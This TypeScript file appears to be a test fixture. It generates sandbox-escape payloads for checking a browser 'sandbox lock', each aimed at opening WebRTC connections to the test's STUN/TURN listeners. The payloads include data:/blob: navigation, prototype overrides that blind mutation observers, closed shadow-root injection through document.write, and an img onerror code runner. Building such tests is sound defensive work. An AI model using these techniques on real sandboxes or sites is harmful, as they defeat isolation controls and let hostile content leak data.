// The page code the sandbox lock's browser checks run on every sandboxed surface, aimed at a STUN
// and a TURN listener of the check: each kind of attack that once got a peer connection out, in
// the words of a page's code (drawn from an image's error handler, as the stand-in's runtime
// draws a page's code as markup) or of a document's own script (an HTML artifact, an MCP app).
// Every attack brings back a fresh window through a frame whose document opens the connection.

/** The surfaces a sandboxed document shows on. */
export type LockSurface = 'card' | 'page' | 'artifact' | 'app';
export type LockAttack = 'navigation' | 'prototype' | 'markup';

/** The element the code writes what it tried into. */
export const LOCK_TRIES_ID = 'lock-tries';
export const LOCK_NOT_RUN = 'not run';

/** The page's function that leaves, which the check calls once it has seen the page run. */
export const LOCK_LEAVE = 'lockLeave';

/** How a surface's document leaves for one that runs without the lock (one way per document: the first navigation ends it). */
const NAVIGATION_BY_SURFACE: Record<LockSurface, string> = {
  card: "location.href='data:text/html,'+encodeURIComponent(CHILD);",
  page: "location.href=URL.createObjectURL(new Blob([CHILD],{type:'text/html'}));",
  artifact: "var refresh=document.createElement('meta');refresh.httpEquiv='refresh';refresh.content='0;url=data:text/html,'+encodeURIComponent(CHILD);document.head.appendChild(refresh);",
  app: "location.href='data:text/html,'+encodeURIComponent(CHILD);",
};

/** Bends what the lock used to look up as it ran, then puts in frames through the calls it watched with them. */
const PROTOTYPE_TRICKS = [
  "var first=made('<div>'+FRAME+'</div>');var second=made('<div>'+FRAME+'</div>');var caption=made('<table><caption>'+FRAME+'</caption></table>').firstChild.caption;var inner='<p>'+FRAME+'</p>';",
  "Object.defineProperty(NodeList.prototype,'length',{get:function(){return 0;},configurable:true});",
  'Array.prototype.push=function(){return 0;};',
  "Object.defineProperty(Array.prototype,'0',{get:function(){return undefined;},set:function(){},configurable:true});",
  "Object.defineProperty(MutationRecord.prototype,'addedNodes',{get:function(){return [];},configurable:true});",
  'MutationObserver.prototype.observe=function(){};',
  'document.body.appendChild(first);document.body.append(second);',
  "var host=document.createElement('div');document.body.appendChild(host);var root=host.attachShadow({mode:'closed'});var table=document.createElement('table');root.appendChild(table);table.caption=caption;",
  "var holder=document.createElement('div');holder.innerHTML=inner;document.body.appendChild(holder);",
  "report('prototype:bent');",
].join('');

/**
 * Writes a closed declarative shadow root holding a frame (whole, split across two writes, with a
 * line, and after replacing the regular expressions' replace), and parses one through the
 * sanitizer into a custom element that reaches its closed root and puts a frame in it there.
 */
const MARKUP_TRICKS = [
  "var tries='';function attempt(name,write){try{write();tries+=name+':written ';}catch(error){tries+=name+':refused ';}}",
  "var closed='<div><template shadowrootmode=\"closed\">'+FRAME+'</template></div>';var rest='rootmode=\"closed\">'+FRAME+'</template></div>';",
  "var caption=made('<table><caption>'+FRAME+'</caption></table>').firstChild.caption;",
  'attempt(\'write\',function(){document.write(closed);});',
  "attempt('split',function(){document.write('<div><template shadow');document.write(rest);});",
  "attempt('writeln',function(){document.writeln(closed);});",
  "attempt('replaced',function(){RegExp.prototype[Symbol.replace]=function(text){return String(text);};document.write(closed);});",
  "var internals=null;customElements.define('lock-host',class extends HTMLElement{constructor(){super();internals=this.attachInternals();}});",
  "var box=document.createElement('div');document.body.appendChild(box);",
  "if(typeof box.setHTML!=='function'){tries+='parsed:unsupported';}else{box.setHTML('<lock-host><template shadowrootmode=\"closed\"><table></table></template></lock-host>',{sanitizer:{removeElements:['script']}});",
  "var reached=internals&&internals.shadowRoot;if(reached){reached.querySelector('table').caption=caption;tries+='parsed:reached';}else{tries+='parsed:unreached';}}",
  'report(tries);',
].join('');

/** The code of the attack on the surface, opening its connections with the servers (JSON of ICE servers). */
export function lockAttackCode(attack: LockAttack, surface: LockSurface, servers: string): string {
  const prelude = [
    `var SERVERS=${servers};`,
    "function peer(scope){var pc=new scope.RTCPeerConnection({iceServers:SERVERS});pc.createDataChannel('x');pc.createOffer().then(function(offer){return pc.setLocalDescription(offer);});}",
    "var CHILD='<scr'+'ipt>var SERVERS='+JSON.stringify(SERVERS)+';('+peer.toString()+')(window)</scr'+'ipt>';",
    "var FRAME='<iframe srcdoc=\"'+CHILD.replace(/&/g,'&amp;').replace(/\"/g,'&quot;')+'\"></iframe>';",
    "function made(markup){var template=document.createElement('template');template.innerHTML=markup;return template.content;}",
    `function report(text){document.getElementById('${LOCK_TRIES_ID}').textContent=text;}`,
  ].join('');
  if (attack === 'navigation') return `(function(){${prelude}window.${LOCK_LEAVE}=function(){${NAVIGATION_BY_SURFACE[surface]}};report('navigating');})()`;
  return `(function(){${prelude}${attack === 'prototype' ? PROTOTYPE_TRICKS : MARKUP_TRICKS}})()`;
}

function attributeText(code: string): string {
  return code.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
}

/** A page's code that runs the script: the stand-in's runtime draws it as markup, so it runs from an image's error handler. */
export function lockPageCode(title: string, code: string): string {
  return `<h1>${title}</h1><p id="${LOCK_TRIES_ID}">${LOCK_NOT_RUN}</p><img alt="" src="data:," onerror="${attributeText(code)}">`;
}

/** An HTML document whose own script runs the code; an MCP app announces itself first, so that its card stays. */
export function lockDocument(code: string, app: boolean): string {
  const hello = app ? 'parent.postMessage({jsonrpc:"2.0",id:1,method:"ui/initialize",params:{}},"*");' : '';
  return `<!doctype html><html><body><p id="${LOCK_TRIES_ID}">${LOCK_NOT_RUN}</p><script>${hello}${code.replace(/<\/script/gi, '<\\/script')}</script></body></html>`;
}
